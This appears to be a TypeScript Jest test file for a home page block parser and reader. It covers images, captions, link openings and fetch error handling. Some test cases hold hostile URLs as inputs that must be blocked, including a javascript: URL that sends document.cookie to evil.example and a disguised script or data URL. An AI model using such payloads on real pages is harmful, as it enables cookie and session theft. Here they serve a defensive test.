/*
 * Checks the reading of home page blocks and what each block shows and opens, with every raw block
 * passed through the parser first. The tables hold blocks as the platform would send them, and
 * `parsed` turns each into the form that the picture, caption and opening functions take. The
 * reading tests replace the fetch of a test shell and look at the address asked and the outcome.
 * An answer that is no list rejects here, while an odd element inside a list is kept as a block of
 * kind `other`.
 */
import { makeTestShell } from '@/shell/testing/makeTestShell';

import { type HomeBlock, parseHomeBlocks } from '../wire/homeBlocks';
import { blockCaption, blockOpening, blockPicture, readHomeBlocks } from './homeBlocks';

const RESIZER = 'https://img.example.net/resize/';

/**
 * Raw form of a record: its number is in `rif`, and `time` is separate from it. Both matter below,
 * since the opened data carries 6 as its id while the detail view is opened with 1717000000.
 */
const record = { type: 'event', rif: 6, title: 'Aperitivo jazz', image: 's3://home/aperitivo', time: 1717000000 };
const module = { type: 'module', content: record };
/**
 * What the opening must carry after parsing: `rif` has become `id`, and the picture and time are
 * no longer part of the data. toEqual would fail on either if it were still there with a value.
 */
const readRecord = { type: 'event', id: 6, title: 'Aperitivo jazz' };
const web = { type: 'web', title: 'Promo', image: 'home/promo', url: 'https://www.example.com/promo' };

/** The block as the read gives it. */
function parsed(answered: unknown): HomeBlock {
  // The parser takes a whole list, so the block is wrapped in one and taken out again. No list or
  // an empty one ends in the error below, which fails the test at its cause and not later on an
  // undefined block.
  const [block] = parseHomeBlocks([answered]) ?? [];
  if (!block) throw new Error('no block');
  return block;
}

describe('block pictures, captions and openings', () => {
  it.each<[string, unknown, string, string]>([
    ['a module block', module, RESIZER + 'home/aperitivooriginal.jpg/get/600x300.jpg', 'Aperitivo jazz'],
    [
      'a module block whose path holds the marker twice loses only the first',
      { type: 'module', content: { image: 's3://a/s3://b', title: 'X' } },
      RESIZER + 'a/s3://boriginal.jpg/get/600x300.jpg',
      'X',
    ],
    ['a module block without a picture', { type: 'module', content: { title: 'Solo testo' } }, '', 'Solo testo'],
    ['a module block whose content is not a record', { type: 'module', content: 'evento', title: 'T' }, '', ''],
    ['a web block', web, RESIZER + 'home/promo/get/720x500.jpg', 'Promo'],
    ['a web block uses its own title, not a content title', { ...web, content: { title: 'altro' } }, RESIZER + 'home/promo/get/720x500.jpg', 'Promo'],
    ['a block of another type', { type: 'video', title: 'V', image: 'v', content: { title: 'V', image: 's3://v' } }, '', ''],
    ['a block of no type', {}, '', ''],
    // captions read as every platform title does: a number as its text, a record as nothing
    ['a web block whose title is a number', { ...web, title: 2025 }, RESIZER + 'home/promo/get/720x500.jpg', '2025'],
    ['a module block whose title is a record of translations', { type: 'module', content: { title: { it: 'Evento' } } }, '', ''],
  ])('%s', (_name, block, picture, caption) => {
    expect(blockPicture(parsed(block), RESIZER)).toBe(picture);
    expect(blockCaption(parsed(block))).toBe(caption);
  });

  it.each<[string, unknown, ReturnType<typeof blockOpening>]>([
    [
      'a module block opens the record in its section detail',
      module,
      { title: '_blank_', data: readRecord, open: { view: 'detail', id: 1717000000 } },
    ],
    ['a web block opens its page', web, { title: '_blank_', data: { type: 'webView', url: 'https://www.example.com/promo' } }],
    ['a web block opens its page without the blanks around it', { ...web, url: ' https://www.example.com/promo ' }, { title: '_blank_', data: { type: 'webView', url: 'https://www.example.com/promo' } }],
    ['a web block with a script address opens nothing', { ...web, url: 'javascript:fetch("https://evil.example/?"+document.cookie)' }, null],
    ['a web block with a disguised script address opens nothing', { ...web, url: ' Java\tScript:alert(1)' }, null],
    ['a web block with a data page opens nothing', { ...web, url: 'data:text/html,<script>alert(1)</script>' }, null],
    ['a web block without an address opens nothing', { ...web, url: undefined }, null],
    ['a block of another type opens nothing', { type: 'news', url: 'https://www.example.com/' }, null],
    ['a module block without a record opens nothing', { type: 'module' }, null],
  ])('%s', (_name, block, opening) => {
    // Null stands for a tap that does nothing. The address with blanks around it is expected back
    // trimmed, while the script and data addresses must give no opening at all.
    expect(blockOpening(parsed(block))).toEqual(opening);
  });
});

describe('readHomeBlocks', () => {
  // Takes a function instead of a finished promise, so a rejection is created when the fetch is
  // made and not while the table is being built, where nothing would handle it yet.
  const answer = (reply: () => Promise<Response>) => {
    const asked: string[] = [];
    const { shell } = makeTestShell({
      fetch: async (address) => {
        asked.push(address);
        return reply();
      },
    });
    return { shell, asked };
  };
  // Returns a function that makes a new Response on each call, because a body can be read only
  // once.
  const body = (text: string, status = 200) => () => Promise.resolve(new Response(text, { status }));

  it('asks the data server for the app and keeps the list it answers', async () => {
    const { shell, asked } = answer(body(JSON.stringify([module, web])));
    // The expected blocks go through the same parser, so this test fixes the number and order of
    // blocks and leaves their details to the tables above.
    expect(await readHomeBlocks(shell)).toEqual([parsed(module), parsed(web)]);
    // The server address and `app1` come from the test shell's defaults, not from this test. The
    // array holds one entry, so a second request would fail it too.
    expect(asked).toEqual(['http://platform.test/MenuHome/Get/renderForApp/get/app1']);
  });

  it.each([
    ['an object', body(JSON.stringify({ not: 'a list' }))],
    ['the list under "data"', body(JSON.stringify({ data: [module] }))],
    ['a text that is not JSON', body('<html>oops</html>')],
    ['null', body('null')],
    ['a list with a failure status', body(JSON.stringify([module]), 500)],
    ['no answer', () => Promise.reject(new TypeError('Failed to fetch'))],
  ])('rejects %s: the home page then has no blocks', async (_name, reply) => {
    // Any reason will do, as the cases fail in different ways: a wrong shape, unreadable JSON, a
    // bad status or a fetch that rejects. What counts is that none of them resolves to an empty
    // list.
    await expect(readHomeBlocks(answer(reply).shell)).rejects.toBeDefined();
  });

  it('keeps elements that are not records as blocks of no type', async () => {
    // Three elements in, three blocks out: 7 and null become blocks of kind `other` in their
    // places, so the count and the position of the first block hold.
    expect(await readHomeBlocks(answer(body(JSON.stringify([module, 7, null]))).shell)).toEqual([parsed(module), { kind: 'other' }, { kind: 'other' }]);
  });
});
